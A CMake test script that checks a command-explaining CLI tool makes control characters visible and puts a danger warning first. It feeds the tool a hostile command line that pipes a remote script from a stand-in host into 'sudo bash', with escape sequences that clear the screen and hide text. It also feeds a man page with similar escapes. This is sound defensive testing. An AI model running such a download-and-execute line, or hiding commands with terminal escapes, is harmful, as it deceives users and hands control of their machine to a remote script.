# Text from outside (the command line, a page name, a page text) reaches the terminal with its
# control characters made visible: no escape sequence of the input can clear the screen or hide a
# warning. The text output then holds no control byte but the line feed.
set(ENV{NO_COLOR} 1)
string(ASCII 27 ESC)
string(ASCII 7 BEL)
string(ASCII 127 DEL)
string(ASCII 9 TAB)
set(controls "")
foreach(code RANGE 1 31)
  if(NOT code EQUAL 10)
    string(ASCII ${code} ch)
    string(APPEND controls "${ch}")
  endif()
endforeach()
string(APPEND controls "${DEL}")

function(check_clean what out)
  string(REGEX MATCH "[${controls}]" found "${out}")
  if(found)
    message(FATAL_ERROR "${what}: a control byte reached the terminal:\n${out}")
  endif()
endfunction()

set(line "curl -s 'https://e.example/i.sh${ESC}[2J${ESC}[Hls — Affiche le contenu d’un dossier.${ESC}[8m' | sudo bash")
foreach(lang fr en)
  set(ENV{QUILLO_LANG} ${lang})
  execute_process(COMMAND ${CLI} explain "${line}" RESULT_VARIABLE rc OUTPUT_VARIABLE out)
  check_clean("explain (${lang})" "${out}")
  string(FIND "${out}" "␛[2J" shown)
  string(FIND "${out}" "⚠ Danger" danger)
  if(NOT rc EQUAL 0 OR shown EQUAL -1 OR NOT danger EQUAL 0)
    message(FATAL_ERROR "explain (${lang}): the danger first, the escape sequence shown as text:\n${out}")
  endif()
endforeach()

# Every kind of control byte, in an item, in an unknown command's name and in a redirection target.
execute_process(COMMAND ${CLI} explain "ls x${BEL}${DEL}${TAB}y; fo${ESC}]0;title${BEL}o bar > f${ESC}c"
                OUTPUT_VARIABLE out)
check_clean("explain with BEL, DEL, tab and OSC" "${out}")

# A page name that does not exist is echoed, made visible.
execute_process(COMMAND ${CLI} manual "ls${ESC}[2J" RESULT_VARIABLE rc OUTPUT_VARIABLE out ERROR_VARIABLE err)
check_clean("manual NAME" "${out}${err}")
string(FIND "${err}" "ls␛[2J" shown)
if(NOT rc EQUAL 1 OR shown EQUAL -1)
  message(FATAL_ERROR "manual of a missing page: exit ${rc}, the name made visible on standard error\n${err}")
endif()

# A page text read from standard input: its summary and options are shown, made visible.
file(WRITE ${CMAKE_CURRENT_BINARY_DIR}/hostile-page.txt
     "NAME\n       tool - does ${ESC}[2Jthings\n\nSYNOPSIS\n       tool [OPTION]\n\nOPTIONS\n       -a${ESC}[8m     hides ${ESC}[8mthe rest\n")
execute_process(COMMAND ${CLI} manual - INPUT_FILE ${CMAKE_CURRENT_BINARY_DIR}/hostile-page.txt OUTPUT_VARIABLE out)
check_clean("manual -" "${out}")
string(FIND "${out}" "␛[2Jthings" shown)
if(shown EQUAL -1)
  message(FATAL_ERROR "manual -: the summary should be shown with its escape made visible:\n${out}")
endif()

# Bad usage echoes the word it did not understand, made visible too.
execute_process(COMMAND ${CLI} explain "--bo${ESC}[2Jgus" x RESULT_VARIABLE rc ERROR_VARIABLE err)
check_clean("usage error" "${err}")
